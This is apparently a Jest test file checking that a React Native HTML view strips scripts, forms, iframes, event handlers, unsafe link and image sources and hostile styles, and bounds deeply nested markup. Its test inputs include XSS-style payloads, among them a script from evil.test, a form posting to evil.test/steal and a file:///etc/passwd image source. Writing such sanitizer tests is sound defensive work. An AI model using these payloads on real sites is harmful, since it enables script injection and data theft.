/*
 * Checks what HTML becomes when drawn: which texts show, which markup leaves no trace, which taps
 * are reported and how far oversized input is cut. Most cases render through one helper that
 * returns the two tap mocks and the drawn tree as a string. The style reader is also called alone,
 * without rendering.
 */
import { fireEvent, render, screen } from '@testing-library/react-native';
import { Image } from 'expo-image';
import { Linking } from 'react-native';

import { HtmlView, lookOfStyle } from './html_view';

/**
 * The string holds the props of the drawn views as well as their texts, so a search in it also
 * finds an address or attribute that was passed on without being visible.
 */
function renderHtml(html: string) {
  const onImageTap = jest.fn();
  const onLinkTap = jest.fn();
  render(<HtmlView html={html} width={375} onImageTap={onImageTap} onLinkTap={onLinkTap} />);
  return { onImageTap, onLinkTap, tree: JSON.stringify(screen.toJSON()) };
}

/**
 * Reads the source given to each Image component, taking its uri when it is an object, so the
 * result lists the addresses asked for in drawing order.
 */
function imageAddresses(): unknown[] {
  return screen.UNSAFE_queryAllByType(Image).map((image) => {
    const source: unknown = image.props.source;
    return typeof source === 'object' && source !== null && 'uri' in source ? source.uri : source;
  });
}

test.each<[string, string, string[], string[]]>([
  ['a script, inline or fetched', '<p>正文</p><script>alert("ran")</script><script src="https://evil.test/t.js"></script>', ['正文'], ['alert', 'evil.test']],
  ['a style sheet and a noscript', '<style>p{display:none}</style><noscript>NOSCRIPT</noscript><p>可见</p>', ['可见'], ['display', 'NOSCRIPT']],
  ['an iframe, an object, an embed', '<iframe src="https://evil.test/ad">框内</iframe><object data="x.swf">OBJ</object><embed src="y"><p>后文</p>', ['后文'], ['evil.test', '框内', 'OBJ', 'x.swf']],
  [
    'a form with its fields',
    '<form action="https://evil.test/steal"><input value="卡号" name="card"><textarea>留言</textarea><select><option>选项</option></select><button>提交</button>表单文字</form><p>表单后</p>',
    ['表单后'],
    ['evil.test', '卡号', '留言', '选项', '提交', '表单文字'],
  ],
  ['svg and math with scripts inside', '<svg><script>alert(1)</script><text>SVG</text></svg><math>MATH</math><p>公式后</p>', ['公式后'], ['alert', 'SVG', 'MATH']],
  ['comments and processing instructions', '<!-- <script>alert(1)</script> --><?php echo 1 ?><p>注释后</p>', ['注释后'], ['alert', 'php']],
])('%s: none of it is drawn', (_case, html, shown, absent) => {
  // Each case also has text after or beside the dropped markup. Finding it shows that only the
  // unwanted part was left out, not the whole description.
  const { tree } = renderHtml(html);
  for (const text of shown) expect(screen.getByText(text)).toBeOnTheScreen();
  for (const text of absent) expect(tree).not.toContain(text);
});

test('event attributes are never read: the text shows and answers no tap', () => {
  const { tree, onLinkTap, onImageTap } = renderHtml('<p onclick="alert(1)" onmouseover="steal()">坏果包赔</p><div onmouseover="x()"><span onclick="y()">说明</span></div>');
  expect(tree).not.toMatch(/alert|steal|onclick|onmouseover/);
  for (const text of ['坏果包赔', '说明']) {
    // A press climbs to the nearest ancestor with a handler. Outside a link a paragraph has none,
    // so neither mock may be called.
    fireEvent.press(screen.getByText(text));
  }
  expect(onLinkTap).not.toHaveBeenCalled();
  expect(onImageTap).not.toHaveBeenCalled();
});

test.each<[string, string]>([
  ['a javascript: link', '<a href="javascript:alert(\'link ran\')">点击领取优惠券</a>'],
  ['a web link opening a new window', '<p>说明书：<a href="https://example.com/manual.pdf" target="_blank" onclick="x()">下载说明书</a></p>'],
  ['a link around block content', '<a href="https://example.com/x"><p>段落链接</p></a>'],
])('%s: a tap only reports the tap, no address is opened or drawn', (_case, html) => {
  // The spy proves that the view itself does not open the address; a tap goes no further than
  // onLinkTap.
  const openURL = jest.spyOn(Linking, 'openURL');
  const { tree, onLinkTap } = renderHtml(html);
  expect(tree).not.toMatch(/javascript|example\.com|_blank/);
  // The last case takes another path than the inline links: a paragraph inside a link is laid out
  // as a block, and it answers the tap through isInLink.
  fireEvent.press(screen.getByText(/优惠券|下载说明书|段落链接/));
  expect(onLinkTap).toHaveBeenCalledTimes(1);
  expect(openURL).not.toHaveBeenCalled();
});

test('pictures load only from web addresses; a tap on any of them, in a link too, opens the gallery', () => {
  const { onImageTap, onLinkTap } = renderHtml(
    [
      '<img src="javascript:alert(1)">',
      '<img src="data:image/png;base64,AAAA">',
      '<img src="file:///etc/passwd">',
      '<img src="/relative.png">',
      '<img src="  https://127.0.0.1/a.png " onerror="alert(\'onerror ran\')">',
      '<p><a href="https://example.com"><img src="http://127.0.0.1/b.png" onclick="x()"></a></p>',
    ].join(''),
  );
  // Two of six sources remain. The first of them was written with spaces around it, which are
  // trimmed before the address is tested.
  expect(imageAddresses()).toEqual(['https://127.0.0.1/a.png', 'http://127.0.0.1/b.png']);
  const images = screen.getAllByTestId('html-image');
  // The second picture sits inside a link; its own handler takes the tap, so the link's must stay
  // silent.
  fireEvent.press(images[1]);
  expect(onImageTap).toHaveBeenCalledTimes(1);
  expect(onLinkTap).not.toHaveBeenCalled();
});

// Joining with line breaks puts whitespace between the blocks. Such a run has no visible text and
// must not become a paragraph. The markers "1." and "2." are not in the HTML; the ordered list
// adds them.
test('the content of an editor\'s description is drawn: headings, emphasis, lists, tables, entities', () => {
  renderHtml(
    [
      '<h2>烟台红富士 &middot; 产地直发</h2>',
      '<p>口感<em>脆甜</em><strong>多汁</strong>&amp;新鲜</p>',
      '<ol><li>洁面</li><li>敷面膜</li></ol>',
      '<table border="1"><tr><th>规格</th><th>净重</th></tr><tr><td>5斤装</td><td>≥2.5kg</td></tr></table>',
      '<unknown-tag>未知标签里的字</unknown-tag>',
    ].join('\n'),
  );
  for (const text of ['烟台红富士 · 产地直发', '脆甜', '多汁', '洁面', '敷面膜', '1.', '2.', '规格', '净重', '5斤装', '≥2.5kg', '未知标签里的字']) {
    expect(screen.getByText(text)).toBeOnTheScreen();
  }
  expect(screen.getByText('多汁')).toHaveStyle({ fontWeight: '700' });
});

test.each<[string, string | undefined, object]>([
  ['colour and size', 'color:#999999;font-size:12px', { color: '#999999', fontSize: 12 }],
  ['script in a value', 'color: expression(alert(1)); background:url(javascript:alert(1))', {}],
  ['a size beyond reason', 'font-size: 999px', { fontSize: 40 }],
  ['no style', undefined, {}],
])('a style attribute of %s', (_case, style, look) => {
  // Values outside the accepted patterns leave no property behind, while a size is clamped to 8 to
  // 40: 999px gives 40.
  expect(lookOfStyle(style)).toEqual(look);
});

describe('hostile markup is drawn within bounds', () => {
  const nested = (depth: number, open: string, close: string, inner: string) => `${open.repeat(depth)}${inner}${close.repeat(depth)}`;

  // Paragraphs cost two nodes each, tag and text, so a budget of 2000 ends after 行999. For the
  // unclosed font tags, 32 levels use 63 nodes; the remaining 1937 go to bare texts, the last
  // being 第1967段. The texts looked for lie well to either side of these limits.
  test.each<[string, string, string[], string[]]>([
    ['3000 nested <b>', nested(3000, '<b>', '</b>', '最深处的文字'), ['最深处的文字'], []],
    ['2500 unclosed <font>, each with its text', Array.from({ length: 2500 }, (_, i) => `<font color="red">第${i}段`).join(''), ['第0段', '第1500段'], ['第2400段']],
    ['a script deep inside', nested(100, '<div>', '</div>', '<p>深处正文</p><script>alert("ran")</script>'), ['深处正文'], ['alert']],
    ['5000 paragraphs', Array.from({ length: 5000 }, (_, i) => `<p>行${i}</p>`).join(''), ['行0', '行900'], ['行1100', '行4999']],
  ])('%s: the text shows, nothing overflows', (_case, html, shown, absent) => {
    const { tree } = renderHtml(html);
    for (const text of shown) expect(tree).toContain(text);
    for (const text of absent) expect(tree).not.toContain(text);
  });
});
